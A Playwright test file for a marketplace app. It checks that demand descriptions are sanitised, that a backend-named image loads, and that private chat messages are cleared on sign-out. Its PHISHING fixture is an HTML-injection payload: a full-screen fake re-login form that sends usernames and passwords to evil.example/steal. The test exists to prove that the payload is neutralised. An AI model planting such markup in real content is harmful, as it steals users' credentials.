/*
 * Checks that what one member writes or receives stays within its bounds: a demand's description
 * cannot act as part of the app, and a message does not outlast its reader's session. A demand
 * goes through the publishing form, and the id read back afterwards opens its detail page. A
 * further test checks that a picture named by path is fetched from the back end. The chat test
 * works through hooks on the window, which tell when the chat is open and send a message as
 * another member.
 */
import { expect, test, type Page } from '@playwright/test'
import { engineer, enterprise, kefu } from '../mock/fixtures/members'
import { STAND_IN_SETTINGS } from '../src/standInSettings'
import {
  onTop,
  openRoute,
  seedSession,
  signedGet,
  signInFromEntry,
  signInThroughUi,
  signOut,
  toast,
  topPage,
  type HookedWindow,
} from './app'
import { fillPublishForm, PUBLISH_FORM } from './bidding'
import { settledScreenshot } from './screens'

/**
 * For the type checker only, with nothing left at run time. It lets the functions run in the
 * browser use the app's hooks without a cast.
 */
declare const window: HookedWindow

const DEMAND = 'pages/xuqiu_dating/info/info'
const CNC_DETAIL = 'pages/jijiagong/jiagong_baike/cnc_biancheng/cns_biancheng_xiangqing/cns_biancheng_xiangqing'
/**
 * Used as a link in the description, as the pattern answered by the test and as the address
 * expected in the new tab, so the three agree. It is https, while the description's second link is
 * plain http.
 */
const OUTSIDE_PAGE = 'https://www.example.com/spec'

// A demand description made to look like the app asking for the password again.
const PHISHING =
  '<style>.page-frame { display: none }</style>' +
  '<div style="position: fixed; top: 0; left: 0; right: 0; bottom: 0; z-index: 99999; background: #fff">' +
  '<h3>登录已过期，请重新登录</h3>' +
  '<form action="https://evil.example/steal" method="get">' +
  '<input name="user" placeholder="请输入您的会员名"><input name="pwd" type="password" placeholder="请输入您的密码">' +
  '<button type="submit">立即登录</button></form></div>' +
  '<div class="van-overlay" style="position: absolute; inset: 0">遮罩</div>' +
  `<p>规格见<a href="${OUTSIDE_PAGE}">规格书</a>，旧版见<a href="http://evil.example/old">旧站</a></p>`

/** The enterprise publishes a demand through the form; answers its id. */
async function publishDemand(page: Page, details: string): Promise<number> {
  await seedSession(page, enterprise)
  await openRoute(page, `/${PUBLISH_FORM}?id=1`)
  const form = topPage(page)
  await fillPublishForm(page, form, 'demand', {
    title: '五轴叶轮加工',
    region: ['江苏省', '苏州市', '虎丘区'],
    budget: '30000',
    quantity: '20',
    contact: '王经理',
    phone: '13912340000',
    details,
  })
  await form.locator('[data-test=type]').click()
  await page.locator('.van-picker-column__item', { hasText: '加工需求' }).click()
  await page.locator('.van-picker__confirm').click()
  await form.getByRole('button', { name: '确定发布' }).click()
  // Success is awaited before the list is read, or the new demand might not be in it yet.
  await expect(toast(page)).toHaveText('发布需求成功')
  const own = await signedGet<{ Models: Array<{ Id: number }> }>(page, enterprise, '/API/Shop/GetPurchases', {
    pageNo: 1,
    pageSize: 10,
  })
  // Takes the first entry for the demand just published, which relies on the list putting the
  // newest first.
  return own.Models[0].Id
}

test('a demand written to pass for the sign-in shows as plain text, and its https link opens outside the app', async ({
  page,
  context,
}) => {
  const id = await publishDemand(page, PHISHING)
  await openRoute(page, `/${DEMAND}?id=${id}`)
  const detail = topPage(page)
  const text = detail.locator('.rich-text')
  await expect(text).toContainText('登录已过期，请重新登录')
  // The description carries a style rule that hides .page-frame. If it took effect, the page would
  // not be visible.
  await expect(detail).toBeVisible()

  // count() does not wait and would also give 0 for an empty text. The wait for the description's
  // words above is what gives this zero its meaning.
  expect(await page.locator('.rich-text').locator('form, input, button, select, textarea, style').count()).toBe(0)
  const positions = await text
    .locator('*')
    .evaluateAll((els) => [...new Set(els.map((el) => getComputedStyle(el).position))])
  // The description asks for fixed and absolute boxes that would cover the page. The set keeps one
  // entry per distinct value, so a single positioned element would add a second one and fail.
  expect(positions).toEqual(['static'])
  // Two links were written, and only one may keep its address.
  await expect(text.locator('a[href]')).toHaveCount(1)
  await settledScreenshot(page, 'rich-text-phishing-demand')

  // The outside page is answered here: the machine has no way out.
  await context.route(`${OUTSIDE_PAGE}**`, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<p>规格书</p>' }),
  )
  const appAddress = page.url()
  // The wait starts before the tap and is awaited after it, so a tab that opens at once is not
  // missed.
  const outside = context.waitForEvent('page')
  await text.getByText('规格书').click()
  expect((await outside).url()).toBe(OUTSIDE_PAGE)
  await text.getByText('旧站').click()
  expect(page.url()).toBe(appAddress)
  await onTop(page, DEMAND)
  // The app and the outside page make two. A third would mean that the old http link had opened
  // something as well.
  expect(context.pages()).toHaveLength(2)
})

test('a picture of a CNC product text that the back end names by path loads from the back end', async ({ page }) => {
  await seedSession(page, enterprise)
  await openRoute(page, `/${CNC_DETAIL}?id=8101`)
  const picture = topPage(page).locator('.rich-text img').first()
  await expect(picture).toHaveAttribute('src', `${STAND_IN_SETTINGS.apiBase}/Storage/home/banner-1.svg`)
  // naturalWidth stays 0 while a picture is loading or when it fails, so this shows that the file
  // arrived, beyond the address being right.
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)
})

test('after a private message, a sign-out and another member’s sign-in, nothing of the first member is left', async ({
  page,
}) => {
  const words = '王经理，报价单已发您邮箱'
  await signInThroughUi(page, enterprise)
  // The member's chat has to be open before the message is sent, so that it arrives while the
  // banner can be seen.
  await page.waitForFunction(() => window.__ravelo.chat.isOpen())
  // The function runs in the browser and cannot see the test's variables, so phones and words are
  // handed over as its argument.
  await page.evaluate(({ from, to, words }) => window.__mock!.chatAs(from).send(to, words), {
    from: kefu.Phone,
    to: enterprise.Phone,
    words,
  })
  const banner = page.locator('.toast')
  await expect(banner).toContainText(words)

  await signOut(page)
  await expect(banner).toHaveCount(0)
  expect(await page.evaluate(() => localStorage.getItem('ravelo:myUsername'))).toBeNull()

  await signInFromEntry(page, engineer)
  await onTop(page, 'pages/index/index')
  // The absence of a banner is checked only once the second member's chat is open, because before
  // that nothing could have been delivered and the check would pass too early.
  await page.waitForFunction(() => window.__ravelo.chat.isOpen())
  await expect(banner).toHaveCount(0)
})
